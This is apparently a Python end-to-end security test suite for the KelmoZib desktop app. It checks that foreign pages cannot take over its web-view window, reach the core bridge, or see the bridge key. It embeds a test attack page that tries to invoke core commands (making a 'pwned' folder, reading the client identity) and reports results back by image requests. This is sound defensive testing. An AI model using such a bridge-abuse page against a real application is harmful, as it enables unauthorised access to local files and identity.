"""The window shows the application's own page and nothing else, and only that page reaches the
core. A foreign page (a web server on 127.0.0.1, an HTML file in the home) tries to get into the
window every way it can: a script setting the location, a link the person clicks, the file
scheme that serves the home, a link and a file dropped onto the window, window.open. Each one
must fail: the application's page stays, no foreign page is ever fetched into the window, and
the foreign page's attempt to call the core (it would make a marker folder in the home through
the fs plugin, and ask for the client identity) never lands. A web link the person clicks
leaves for the desktop's own browser instead.

Also: the bridge's key is seen by no script but the bridge's own, whatever traps the page's scripts
set for it, so a frame of the application's own origin cannot borrow it; and a command the page
calls that fails leaves one line in the page's own log, webview.log."""

import http.server
import json
import os
import select
import subprocess
import threading
import time
import unittest
import urllib.parse

import harness
from test_journeys import Journey
from webdriver import wait_until
from window import WindowRun, end_process

# What a foreign page does once it is loaded: it calls the core through whatever bridge it finds
# and reports what happened to the server it came from.
ATTACK = r"""
<!doctype html><meta charset="utf-8"><title>foreign</title>
<script>
const marker = MARKER;
const report = (what) => { try { new Image().src = REPORT + '?' + encodeURIComponent(what); } catch (e) {} };
report('loaded');
try {
  window.__KZ__.invoke('plugin:fs|mkdir', {path: marker, recursive: true})
    .then(() => report('bridge-answered'), (e) => report('bridge-refused ' + JSON.stringify(e)));
  window.__KZ__.invoke('get_client_identity').then((v) => report('identity ' + JSON.stringify(v)), () => {});
} catch (e) { report('no-bridge'); }
try {
  window.webkit.messageHandlers.kzipc.postMessage({cmd: 'plugin:fs|mkdir', args: {path: marker, recursive: true}})
    .then((r) => report('handler-answered ' + r));
} catch (e) { report('no-handler'); }
</script>
<p>foreign page</p>
"""


class ForeignServer:
    """A web server on 127.0.0.1 serving the foreign page; it records every request."""

    def __init__(self, marker):
        self.requests = []
        outer = self

        class Handler(http.server.BaseHTTPRequestHandler):
            def do_GET(self):
                outer.requests.append(self.path)
                page = ATTACK.replace("MARKER", json.dumps(marker)).replace("REPORT", json.dumps("/report"))
                body = page.encode()
                self.send_response(200)
                self.send_header("Content-Type", "text/html; charset=utf-8")
                self.send_header("Content-Length", str(len(body)))
                self.end_headers()
                self.wfile.write(body)

            def log_message(self, *args):
                pass

        self.httpd = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Handler)
        self.port = self.httpd.server_address[1]
        self.thread = threading.Thread(target=self.httpd.serve_forever, daemon=True)
        self.thread.start()

    def url(self, path):
        return f"http://127.0.0.1:{self.port}{path}"

    def stop(self):
        self.httpd.shutdown()
        self.httpd.server_close()


class ForeignPages(Journey):
    def setUp(self):
        self.run_ = WindowRun(harness.KELMOZIB, harness.SCREENSHOTS)
        run = self.run_
        run.prepare()
        # The desktop's browser, for this run: it writes down the links it is given.
        self.opened_file = run.path("browser-opened.txt")
        browser = run.path("browser")
        with open(browser, "w") as f:
            f.write(f"#!/bin/sh\nprintf '%s\\n' \"$1\" >> {self.opened_file}\n")
        os.chmod(browser, 0o755)
        apps = os.path.join(run.path("data"), "applications")
        os.makedirs(apps, exist_ok=True)
        with open(os.path.join(apps, "kz-test-browser.desktop"), "w") as f:
            f.write("[Desktop Entry]\nType=Application\nName=Test browser\n"
                    f"Exec={browser} %u\nMimeType=x-scheme-handler/http;x-scheme-handler/https;\n")
        with open(os.path.join(run.path("config"), "mimeapps.list"), "w") as f:
            f.write("[Default Applications]\nx-scheme-handler/http=kz-test-browser.desktop\n"
                    "x-scheme-handler/https=kz-test-browser.desktop\n")
        self.marker = os.path.join(run.home, "pwned")
        self.server = ForeignServer(self.marker)
        self.addCleanup(self.server.stop)
        # The same page as a file in the home, for the file scheme and for a dropped file.
        self.home_page = os.path.join(run.home, "Downloads", "evil.html")
        os.makedirs(os.path.dirname(self.home_page), exist_ok=True)
        with open(self.home_page, "w") as f:
            f.write(ATTACK.replace("MARKER", json.dumps(self.marker))
                    .replace("REPORT", json.dumps(self.server.url("/report"))))
        run.__enter__()
        self.addCleanup(run.stop)
        self.s = run.session
        self.home_url = self.s.url
        self.assertTrue(self.home_url.startswith("kelmozib://localhost/"), self.home_url)
        # A mark in the page's own document: still there means the document never changed.
        self.s.execute("window.__kzStay = 'home'; return true;")

    # -- checks ---------------------------------------------------------------------------
    def core_log(self):
        try:
            with open(os.path.join(self.run_.data_dir, "logs", "core.log"), errors="replace") as f:
                return f.read()
        except OSError:
            return ""

    def refusals(self):
        return self.core_log().count("[shell] refused ")

    def wait_refused(self, before, what):
        def refused():
            # A window that let the page in shows it at once: fail with what the page got.
            self.nothing_landed(what)
            return self.refusals() > before
        wait_until(refused, f"the window to refuse {what}", 60)

    def still_home(self, what):
        self.assertEqual(self.s.url, self.home_url, what)
        self.assertEqual(self.s.execute("return window.__kzStay || null;"), "home", what)
        # The page's own bridge still answers it.
        self.assertEqual(self.run_.invoke("plugin:app|name"), "KelmoZib", what)

    def nothing_landed(self, what):
        fetched = [p for p in self.server.requests if not p.startswith("/report")]
        self.assertEqual(fetched, [], f"{what}: the foreign page was fetched into the window")
        self.assertEqual([p for p in self.server.requests if "answered" in p or "identity" in p], [], what)
        self.assertFalse(os.path.exists(self.marker), f"{what}: the foreign page reached the core")

    # -- the ways in --------------------------------------------------------------------------
    def test_every_way_to_bring_a_foreign_page_into_the_window_fails(self):
        s = self.s
        remote = self.server.url("/remote.html")
        asset = "asset://localhost" + urllib.parse.quote(self.home_page)

        # 1. A script sets the location: to the web page, and to the home file by the file scheme.
        for target in (remote, asset):
            before = self.refusals()
            s.execute("location.href = arguments[0]; return true;", target)
            self.wait_refused(before, target)
            self.still_home(target)
            self.nothing_landed(target)
        # A file: URL the web view refuses on its own; the web page asked for after it shows when
        # it has been dealt with.
        before = self.refusals()
        s.execute("location.href = arguments[0]; return true;", "file://" + self.home_page)
        s.execute("location.href = arguments[0]; return true;", remote)
        self.wait_refused(before, "file: and then the web page")
        self.still_home("a file: URL")
        self.nothing_landed("a file: URL")

        # 2. The person clicks a link to the web page: it opens in the desktop's browser, not here.
        s.execute("const a = document.createElement('a'); a.id = 'kz-foreign-link'; a.href = arguments[0];"
                  "a.textContent = 'a foreign link';"
                  "a.style.cssText = 'position:fixed;left:300px;top:300px;z-index:2147483647;background:#ff0;padding:20px;font-size:30px';"
                  "document.body.appendChild(a); return true;", remote)
        s.find("#kz-foreign-link").click()
        wait_until(lambda: os.path.exists(self.opened_file), "the link to reach the desktop's browser", 60)
        with open(self.opened_file) as f:
            self.assertEqual(f.read().split(), [remote])
        self.still_home("a clicked link")
        self.nothing_landed("a clicked link")
        # A link to the home file, clicked: refused, and not handed to anything.
        before = self.refusals()
        s.execute("document.getElementById('kz-foreign-link').href = arguments[0]; return true;", asset)
        s.find("#kz-foreign-link").click()
        self.wait_refused(before, "a clicked link to the home file")
        self.still_home("a clicked link to the home file")
        s.execute("document.getElementById('kz-foreign-link').remove(); return true;")

        # 3. New windows: none opens, to any address.
        for target in (remote, asset, "index.html"):
            self.assertTrue(s.execute("return window.open(arguments[0]) === null;", target), target)
            self.still_home(f"window.open({target})")
        self.assertEqual(len(self.run_.window_pids()), 1)

        # 4. A link and a file dropped onto the window from another application.
        self.drop_onto_window(remote)
        self.drop_onto_window("file://" + self.home_page)

        self.nothing_landed("the end")
        with open(self.opened_file) as f:
            self.assertEqual(f.read().split(), [remote], "only the clicked web link left for the browser")
        self.run_.shot("window-stays-on-its-page")

    def drop_onto_window(self, uri):
        """Drags `uri` from a window of another program onto the middle of the window, as a
        person drags a link from a browser: real X drag-and-drop (XDND) driven by xdotool."""
        source = os.environ.get("KZ_DRAG_SOURCE")
        if not source:
            self.fail("KZ_DRAG_SOURCE names no drag source program")
        env = dict(os.environ, DISPLAY=self.run_.display)
        self.s.execute("window.__kzDrag = 0;"
                       "window.addEventListener('dragover', () => { window.__kzDrag++; }, true); return true;")
        # The source sits below the window, in the screen's bottom left corner.
        proc = subprocess.Popen([source, uri, "0", "900"], env=env, stdout=subprocess.PIPE, bufsize=0)
        self.addCleanup(end_process, proc)
        said = b""

        def heard(word, timeout=30.0):
            """Waits for the source to print `word` on a line of its own."""
            nonlocal said
            deadline = time.monotonic() + timeout
            while (word + "\n").encode() not in said:
                left = deadline - time.monotonic()
                if left <= 0 or not select.select([proc.stdout], [], [], left)[0]:
                    return False
                chunk = os.read(proc.stdout.fileno(), 256)
                if not chunk:
                    return False
                said += chunk
            said = said.split((word + "\n").encode(), 1)[1]
            return True
        self.assertTrue(heard("ready"), "the drag source did not show")

        def xdotool(*args):
            return subprocess.run(["xdotool", *args], env=env, capture_output=True, text=True, timeout=60).stdout

        def window_geometry():
            # The window titled KelmoZib; its program's small group-leader window has the name too.
            found = []
            for window in xdotool("search", "--onlyvisible", "--name", "^KelmoZib$").split():
                g = dict(line.split("=", 1) for line in xdotool("getwindowgeometry", "--shell", window).split())
                found.append({k: int(v) for k, v in g.items() if k in ("X", "Y", "WIDTH", "HEIGHT")})
            return max(found, key=lambda g: g["WIDTH"] * g["HEIGHT"]) if found else None
        geometry = wait_until(window_geometry, "the window", 60)
        self.assertGreater(geometry["WIDTH"], 500)
        target_x = geometry["X"] + geometry["WIDTH"] // 2
        target_y = geometry["Y"] + geometry["HEIGHT"] // 2
        before = self.refusals()
        # Press on the source, move past the drag threshold, then across to the window in steps
        # (each motion is one XDND position message), and let go over it.
        # A press the source misses on a busy machine is let go and made again.
        for _ in range(3):
            xdotool("mousemove", "--sync", "60", "940")
            time.sleep(0.2)
            xdotool("mousedown", "1")
            time.sleep(0.2)
            for x, y in ((62, 939), (66, 937), (70, 935), (90, 925), (120, 910)):
                xdotool("mousemove", str(x), str(y))
                time.sleep(0.1)
            if heard("dragging", 10):
                break
            xdotool("mouseup", "1")
        else:
            self.fail("no drag started from the drag source")
        steps = 12
        for i in range(1, steps + 1):
            xdotool("mousemove", str(120 + (target_x - 120) * i // steps), str(910 + (target_y - 910) * i // steps))
            time.sleep(0.1)
        # The page hears the drag over it before it is let go (each poll moves the pointer a
        # little, since a drag reports its position only when the pointer moves).
        nudge = [0]

        def dragged_over():
            if self.s.execute("return window.__kzDrag;") > 0:
                return True
            nudge[0] ^= 1
            xdotool("mousemove", str(target_x + nudge[0]), str(target_y))
            return False
        wait_until(dragged_over, f"the drag of {uri} to reach the page", 30, interval=0.2)
        xdotool("mouseup", "1")
        self.assertTrue(heard("dropped"), "the drag did not end")
        if uri.startswith("file:"):
            # A dropped file is no load the web view makes (its page could take it as a file);
            # a web page asked for after it shows the drop has been dealt with.
            self.s.execute("location.href = arguments[0]; return true;", self.server.url("/remote.html"))
        self.wait_refused(before, f"the dropped {uri}")
        self.still_home(f"dropped {uri}")
        self.nothing_landed(f"dropped {uri}")
        end_process(proc)


def _key_traps():
    """Runs in the page: the traps of bridge_key_traps.js set, the page calls a command (its
    failure kept as the answer); the frame's message would make a folder in the home."""
    with open(os.path.join(os.path.dirname(os.path.abspath(__file__)), "bridge_key_traps.js")) as f:
        traps = f.read()
    return ("const [marker, done] = arguments;\n(" + traps.strip() + ")(\n"
            "  () => window.__KZ__.invoke('plugin:app|name').catch((e) => ({failed: String(e)})),\n"
            "  {cmd: 'plugin:fs|mkdir', args: {path: marker, recursive: true}},\n"
            ").then(done, (e) => done({error: String(e)}));\n")


KEY_TRAPS = _key_traps()


class BridgeKeyHidden(Journey):
    def test_no_trap_of_the_page_sees_the_bridge_key_and_no_frame_is_answered(self):
        run, ui = self.start()
        marker = os.path.join(run.home, "pwned-by-frame")
        got = run.session.execute_async(KEY_TRAPS, marker)
        self.assertNotIn("error", got, got)
        # The page's own call works with the traps set.
        self.assertEqual(got["answer"], "KelmoZib", got)
        # No trap caught the key (32 hexadecimal digits); whatever else the page's own code
        # happened to hand them is tried below all the same.
        caught = [v for v in got["seen"] if len(v) == 32 and all(c in "0123456789abcdef" for c in v)]
        self.assertEqual(caught, [], "a trap of the page caught the bridge key")
        # The frame gets no bridge, and nothing it sends with any string it could have is answered.
        self.assertFalse(got["bridged"])
        refusal = {"err": "the bridge answers only the application's page"}
        self.assertEqual(got["tries"], [refusal] * (len(got["seen"]) + 1), got)
        self.assertFalse(os.path.exists(marker), "a frame of the page reached the core")
        # The page's bridge still answers it once the traps are gone.
        self.assertEqual(run.invoke("plugin:app|name"), "KelmoZib")


class PageLog(Journey):
    def test_a_failed_command_leaves_one_line_in_the_pages_log(self):
        run, ui = self.start()
        self.pass_consent(ui)
        screen = self.go(ui, "care")
        missing = os.path.join(run.home, "no-such-library.db")
        transfer = ui.testid("transfer")
        fields = transfer.find_all('input[type="text"]')
        ui.fill(fields[-1], missing)
        ui.button("Look inside", scope=transfer).click()
        toast = ui.s.wait_for('[data-testid="toasts"] .toast.error span', "the error the page shows")
        shown = toast.text
        self.assertTrue(shown)
        log = os.path.join(run.data_dir, "logs", "webview.log")

        def lines():
            try:
                with open(log) as f:
                    return [json.loads(line) for line in f if "library_inspect_snapshot" in line]
            except (OSError, ValueError):
                return []
        found = wait_until(lines, "the failure in webview.log", 60)
        self.assertEqual(len(found), 1, found)
        # The person reads a sentence of their language; the log keeps the core's own words beside
        # the command, for whoever reads it later.
        self.assertEqual(shown, "That file does not exist. Check the path and try again.")
        self.assertIn("command library_inspect_snapshot failed", found[0]["message"])
        self.assertIn("that file does not exist", found[0]["message"])
        run.shot("page-log-error-shown")
        self.assertTrue(screen.displayed())


if __name__ == "__main__":
    harness.main()
